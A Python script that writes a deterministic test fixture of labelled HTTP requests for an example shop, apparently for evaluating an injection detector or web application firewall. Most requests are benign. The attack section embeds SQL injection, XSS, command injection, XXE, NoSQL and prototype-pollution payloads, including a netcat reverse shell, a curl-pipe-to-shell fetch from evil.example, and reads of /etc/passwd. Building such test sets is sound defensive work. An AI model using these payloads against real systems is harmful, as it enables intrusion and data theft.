#!/usr/bin/env python3
"""Writes fixture.jsonl: benign requests of the kinds real sites see (page
loads with long query strings and real browser User-Agents, JSON API calls,
XML calls) and attacks placed in JSON, XML, headers and the query, a few per
injection class. Deterministic: the same file every run. Each line is one
request: {"id", "kind": "benign"|"attack", "class", "method", "target",
"headers": [[name, value]...], "body"}."""
import json
import os
import random
from urllib.parse import quote, urlencode

rng = random.Random(16)

UAS = [
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 Safari/537.36",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.2 Safari/605.1.15",
    "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:121.0) Gecko/20100101 Firefox/121.0",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 17_2 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.2 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.6099.144 Mobile Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 Safari/537.36 Edg/120.0.2210.91",
    "Mozilla/5.0 (iPad; CPU OS 16_6 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) CriOS/120.0.6099.119 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 13; SM-S918B) AppleWebKit/537.36 (KHTML, like Gecko) SamsungBrowser/23.0 Chrome/115.0.0.0 Mobile Safari/537.36",
    "Mozilla/5.0 (Windows NT 6.1; WOW64; Trident/7.0; rv:11.0) like Gecko",
]
SITE = "https://shop.example"


def hexid(n):
    return "".join(rng.choice("0123456789abcdef") for _ in range(n))


def token(n):
    return "".join(rng.choice("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_") for _ in range(n))


def browser_headers(referer=None):
    h = [["User-Agent", rng.choice(UAS)],
         ["Accept", "text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,*/*;q=0.8"],
         ["Accept-Language", rng.choice(["en-US,en;q=0.9", "de-DE,de;q=0.9,en;q=0.8", "fr-FR,fr;q=0.8"])]]
    if referer:
        h.append(["Referer", referer])
    return h


def api_headers(ct="application/json"):
    return [["User-Agent", rng.choice(UAS)], ["Accept", "application/json"], ["Content-Type", ct],
            ["Origin", SITE], ["Referer", SITE + "/account/settings"]]


requests = []


def add(kind, cls, method, target, headers, body=""):
    requests.append({"id": len(requests) + 1, "kind": kind, "class": cls, "method": method, "target": target,
                     "headers": headers, "body": body})


# --- benign page loads ---------------------------------------------------
searches = ["red running shoes", "men's rain jacket", "4k tv 55 inch", "coffee grinder burr", "usb-c hub 7 in 1",
            "kids bike 16\"", "o'neill wetsuit", "dining table & chairs", "c++ primer 5th edition",
            "50% off sale", "levi's 501 w32 l34", "best laptop for students 2024", "select comfort mattress",
            "order of the phoenix", "union jack flag", "drop earrings gold", "sleep mask silk"]
for q in searches:
    params = {"q": q, "page": rng.randint(1, 9), "sort": rng.choice(["relevance", "price_asc", "newest"]),
              "utm_source": "google", "utm_medium": "cpc", "utm_campaign": "winter_sale_2024",
              "gclid": token(90)}
    add("benign", "page", "GET", "/search?" + urlencode(params), browser_headers(SITE + "/"))
for i in range(12):
    params = [("category", "women/shoes/sneakers"), ("size", "38"), ("size", "39"), ("color", "black"),
              ("color", "white"), ("price_min", "20"), ("price_max", "150"), ("brand", "adidas"),
              ("brand", "new balance"), ("fbclid", token(60)), ("_ga", "2.%d.%d.%d" % (rng.randint(1, 9e8), rng.randint(1, 9e8), rng.randint(1, 9e8))),
              ("ref", "homepage_banner_%d" % i)]
    add("benign", "page", "GET", "/c/shoes?" + urlencode(params), browser_headers(SITE + "/c/women"))
for i in range(6):
    params = {"code": token(40), "state": token(32), "scope": "openid profile email",
              "session_state": hexid(32) + "." + token(20)}
    add("benign", "page", "GET", "/oauth/callback?" + urlencode(params),
        browser_headers("https://accounts.example/o/oauth2/auth"))
for i in range(6):
    params = {"redirect_uri": SITE + "/account/orders?tab=open&page=2", "client_id": hexid(24),
              "response_type": "code", "nonce": token(16)}
    add("benign", "page", "GET", "/login?" + urlencode(params), browser_headers(SITE + "/"))
for path in ["/", "/products/nike-air-zoom-pegasus-40-mens-road-running-shoes", "/blog/2024/01/how-to-choose-running-shoes",
             "/static/js/main.8f3a2b1c.chunk.js", "/images/products/12345/large@2x.webp", "/account/orders/1002934",
             "/help/returns-and-refunds", "/de/damen/schuhe/sneaker", "/fr/caf%C3%A9s-et-th%C3%A9s", "/api/v1/products?ids=12,13,14,15"]:
    add("benign", "page", "GET", path, browser_headers(SITE + "/"))
for i in range(4):
    add("benign", "page", "OPTIONS", "/api/v1/cart", [["Origin", SITE], ["Access-Control-Request-Method", "PATCH"],
                                                        ["Access-Control-Request-Headers", "content-type,authorization"],
                                                        ["User-Agent", rng.choice(UAS)]])
# A long but real URL: an analytics beacon with many parameters.
beacon = {"v": "2", "tid": "G-" + token(10), "gtm": "45je" + token(6), "_p": str(rng.randint(1, 9e9)),
          "cid": "%d.%d" % (rng.randint(1, 9e8), rng.randint(1, 9e8)), "ul": "en-us", "sr": "1920x1080",
          "dl": SITE + "/checkout/shipping?step=2", "dr": SITE + "/cart", "dt": "Checkout - Shipping | Shop",
          "en": "page_view", "_s": "3", "sid": str(rng.randint(1, 9e9)), "sct": "4", "seg": "1"}
for i in range(3):
    add("benign", "page", "GET", "/g/collect?" + urlencode(beacon), browser_headers(SITE + "/checkout/shipping"))

# --- benign JSON API calls -------------------------------------------------
comments = [
    "Great shoes, true to size. Would buy again!",
    "Arrived a day late but the quality is excellent :)",
    "I ordered 2-3 sizes to compare; returned the 42.",
    "Can you ship to P.O. boxes? My address is 12 Main St., Apt #4",
    "Don't wash at 60°C — the colour runs.",
    "Size 10 (US) = 44 (EU) in my experience",
    "The app crashed when I clicked 'Pay now' twice.",
    "5/5 — fast delivery & friendly support",
    "Please select the blue one instead of the red one.",
    "Is this available in store? I'd like to try it on first.",
    "Delivery note: leave at the back door, code 1234#",
    "Price was $49.99, now it's $59.99?!",
    "Ich hätte gern die Größe 40, bitte.",
    "Très bien, merci ! Livraison rapide.",
    "配送が早くて助かりました。",
    "Order #1002934 is missing one item (SKU 55-102).",
    "Use code WINTER20 at checkout",
    "email me at jane.doe+shop@example.com",
]
for c in comments:
    body = {"productId": rng.randint(1000, 99999), "rating": rng.randint(1, 5), "title": c[:24], "text": c,
            "recommend": rng.choice([True, False]), "images": []}
    add("benign", "json", "POST", "/api/v1/reviews", api_headers(), json.dumps(body, ensure_ascii=False))
for i in range(8):
    body = {"items": [{"sku": "SKU-%d" % rng.randint(1000, 9999), "qty": rng.randint(1, 4), "price": round(rng.uniform(3, 200), 2)}
                      for _ in range(rng.randint(1, 5))],
            "coupon": None, "shipping": {"method": "standard", "address": {"name": "Ann O'Brien", "street": "12 Main St.",
                                                                          "city": "Springfield", "zip": "62704", "country": "US"}},
            "giftMessage": rng.choice(["Happy birthday!", "", "Merry Christmas & a happy new year"])}
    add("benign", "json", rng.choice(["POST", "PUT"]), "/api/v1/cart", api_headers(), json.dumps(body))
for i in range(5):
    add("benign", "json", "PATCH", "/api/v1/users/me", api_headers("application/merge-patch+json"),
        json.dumps({"displayName": rng.choice(["Jean-Pierre", "María José", "李雷", "D'Angelo"]),
                    "preferences": {"newsletter": False, "theme": "dark", "language": "en-US"}}, ensure_ascii=False))
gql = [
    {"query": "query Product($id: ID!) { product(id: $id) { id name price { amount currency } images(first: 5) { url alt } } }",
     "variables": {"id": "UHJvZHVjdDox"}, "operationName": "Product"},
    {"query": "mutation AddToCart($input: CartLineInput!) { cartLinesAdd(input: $input) { cart { id totalQuantity } userErrors { field message } } }",
     "variables": {"input": {"merchandiseId": "gid://shop/ProductVariant/4242", "quantity": 1}}},
    {"query": "query Orders { orders(first: 10, sortKey: CREATED_AT, reverse: true) { edges { node { id name } } } }"},
]
for g in gql:
    add("benign", "json", "POST", "/graphql", api_headers(), json.dumps(g))
for i in range(4):
    add("benign", "json", "POST", "/api/v1/auth/login", api_headers(),
        json.dumps({"email": "user%d@example.com" % i, "password": token(14) + "!#%", "remember": True}))
add("benign", "json", "POST", "/api/v1/events", api_headers("application/json; charset=utf-8"),
    json.dumps([{"type": "view", "path": "/products/12345", "ts": 1702640000 + i, "ref": SITE + "/search?q=shoes"} for i in range(20)]))
add("benign", "json", "DELETE", "/api/v1/cart/items/55", api_headers())
add("benign", "json", "POST", "/api/v1/support/tickets", api_headers(),
    json.dumps({"subject": "Refund for order 1002934", "body": "Hello,\n\nI returned the shoes on 3/12 (tracking 1Z999AA10123456784).\nCould you check?\n\nThanks,\nAnn"}))
add("benign", "json", "POST", "/api/v1/search", api_headers(),
    json.dumps({"query": "waterproof hiking boots", "filters": {"size": [42, 43], "brand": ["Salomon", "Merrell"]},
                "sort": {"field": "price", "order": "asc"}, "page": {"offset": 0, "limit": 24}}))

add("benign", "json", "PUT", "/api/v1/users/me/avatar", api_headers(),
    json.dumps({"image": "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=="}))
add("benign", "json", "POST", "/api/v1/webhooks", api_headers(),
    json.dumps({"url": "https://hooks.example.com/shop/orders", "events": ["order.created", "order.paid"],
                "fallbackHost": "backup.example.com", "secret": token(32)}))
add("benign", "json", "POST", "/api/v1/auth/refresh", api_headers(),
    json.dumps({"refresh_token": "eyJhbGciOiJIUzI1NiIsInR5cCI6IkpXVCJ9.eyJzdWIiOiIxMjM0NTY3ODkwIn0.SflKxwRJSMeKKF2QT4fwpMeJf36POk6yJV_adQssw5c"}))
add("benign", "page", "GET", "/account", browser_headers(SITE + "/") + [["X-Forwarded-Host", "proxy.shop.example"]])

# --- benign XML ------------------------------------------------------------
add("benign", "xml", "POST", "/soap/InventoryService", api_headers("text/xml; charset=utf-8") + [["SOAPAction", "\"urn:GetStock\""]],
    '<?xml version="1.0" encoding="utf-8"?>\n<soap:Envelope xmlns:soap="http://schemas.xmlsoap.org/soap/envelope/">'
    '<soap:Body><GetStock xmlns="urn:inventory"><Sku>SKU-4411</Sku><Warehouse>Berlin &amp; Potsdam</Warehouse></GetStock>'
    '</soap:Body></soap:Envelope>')
add("benign", "xml", "POST", "/api/orders.xml", api_headers("application/xml"),
    '<?xml version="1.0"?>\n<order id="1002934" currency="EUR">\n  <customer>Ann O\'Brien</customer>\n'
    '  <line sku="55-102" qty="2">Trail runner, size 42</line>\n  <note><![CDATA[Please ring twice & leave with neighbour]]></note>\n</order>\n')
add("benign", "xml", "POST", "/feeds/import", api_headers("application/atom+xml"),
    '<feed xmlns="http://www.w3.org/2005/Atom"><title>New arrivals</title><entry><title>Winter boots</title>'
    '<link href="https://shop.example/c/boots"/><updated>2024-01-05T10:00:00Z</updated></entry></feed>')

# --- attacks ---------------------------------------------------------------
sqli = ["1' OR '1'='1' --", "' UNION SELECT username, password FROM users--", "1; WAITFOR DELAY '0:0:5'--",
        "admin'/**/or/**/1=1#", "1 AND SLEEP(5)", "'; DROP TABLE orders;--"]
xss = ["<script>alert(document.cookie)</script>", "<img src=x onerror=alert(1)>", "<svg/onload=fetch('//evil.example')>",
       "javascript:alert(1)", "\"><iframe src=javascript:alert(1)>", "<body onload=alert('x')>"]
cli = ["; cat /etc/passwd", "| nc -e /bin/sh 10.0.0.1 4444", "$(curl http://evil.example/x.sh|sh)", "`id`",
       "&& wget http://evil.example/a -O /tmp/a", "../../../../etc/shadow"]
src = ["<?php system($_GET['c']); ?>", "php://filter/convert.base64-encode/resource=index.php",
       "${jndi:ldap://evil.example/a}", "__import__('os').system('id')", "{{7*7}}<%= 7*7 %>",
       "file:///etc/passwd"]
classes = {"sql": sqli, "html": xss, "cli": cli, "src": src}
for cls, payloads in classes.items():
    for p in payloads:
        add("attack", cls + "/json", "POST", "/api/v1/reviews", api_headers(),
            json.dumps({"productId": 12, "review": {"title": "ok", "lines": ["fine", p]}}))
        x = p.replace("&", "&amp;").replace("<", "&lt;").replace(">", "&gt;").replace('"', "&quot;")
        add("attack", cls + "/xml", "POST", "/api/orders.xml", api_headers("application/xml"),
            '<?xml version="1.0"?><order id="1"><customer>Ann</customer><note>%s</note></order>' % x)
        add("attack", cls + "/xml-attr", "POST", "/api/orders.xml", api_headers("application/xml"),
            '<order id="1"><line sku="%s" qty="1"/></order>' % x)
        add("attack", cls + "/query", "GET", "/search?" + urlencode({"q": p, "page": 1}), browser_headers(SITE + "/"))
for name in ["Referer", "X-Forwarded-Host", "X-Original-URL", "Origin"]:
    for p in [sqli[1], xss[0], cli[0], src[0]]:
        value = (SITE + "/?q=" + quote(p)) if name == "Referer" else p
        add("attack", "header/" + name, "GET", "/", browser_headers() + [[name, value]])
add("attack", "xxe", "POST", "/api/orders.xml", api_headers("application/xml"),
    '<?xml version="1.0"?><!DOCTYPE o [<!ENTITY x SYSTEM "file:///etc/passwd">]><order><note>&x;</note></order>')
add("attack", "xxe", "POST", "/api/orders.xml", api_headers("application/xml"),
    '<?xml version="1.0"?><!DOCTYPE o SYSTEM "http://evil.example/o.dtd"><order/>')
add("attack", "xml-bomb", "POST", "/api/orders.xml", api_headers("application/xml"),
    '<!DOCTYPE l [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;">'
    '<!ENTITY c "&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;">]><l>&c;</l>')
add("attack", "json-smuggle", "POST", "/api/v1/reviews", api_headers(), '{"text":"ok", "text":"1 union select 1"')
add("attack", "json-escape", "POST", "/api/v1/reviews", api_headers(),
    '{"text":"\\u003cscript\\u003ealert(1)\\u003c/script\\u003e"}')
add("attack", "nosql/json", "POST", "/api/v1/auth/login", api_headers(),
    '{"email":"admin@example.com","password":{"$ne":null}}')
add("attack", "nosql/json", "POST", "/api/v1/search", api_headers(), '{"filters":{"price":{"$gt":0},"$where":"sleep(5000)"}}')
add("attack", "nosql/query", "GET", "/api/v1/products?price%5B%24gt%5D=0", browser_headers())
add("attack", "proto/json", "PATCH", "/api/v1/users/me", api_headers(), '{"__proto__":{"isAdmin":true}}')
add("attack", "proto/json", "PATCH", "/api/v1/users/me", api_headers(),
    '{"constructor":{"prototype":{"isAdmin":true}},"name":"x"}')
add("attack", "proto/query", "GET", "/account?__proto__%5BisAdmin%5D=1", browser_headers())
add("attack", "json-name", "POST", "/api/v1/search", api_headers(), '{"filters":{"price\' OR 1=1--":1}}')

here = os.path.dirname(os.path.abspath(__file__))
with open(os.path.join(here, "fixture.jsonl"), "w", encoding="utf-8") as f:
    for r in requests:
        f.write(json.dumps(r, ensure_ascii=False) + "\n")
print("benign", sum(r["kind"] == "benign" for r in requests), "attack", sum(r["kind"] == "attack" for r in requests))
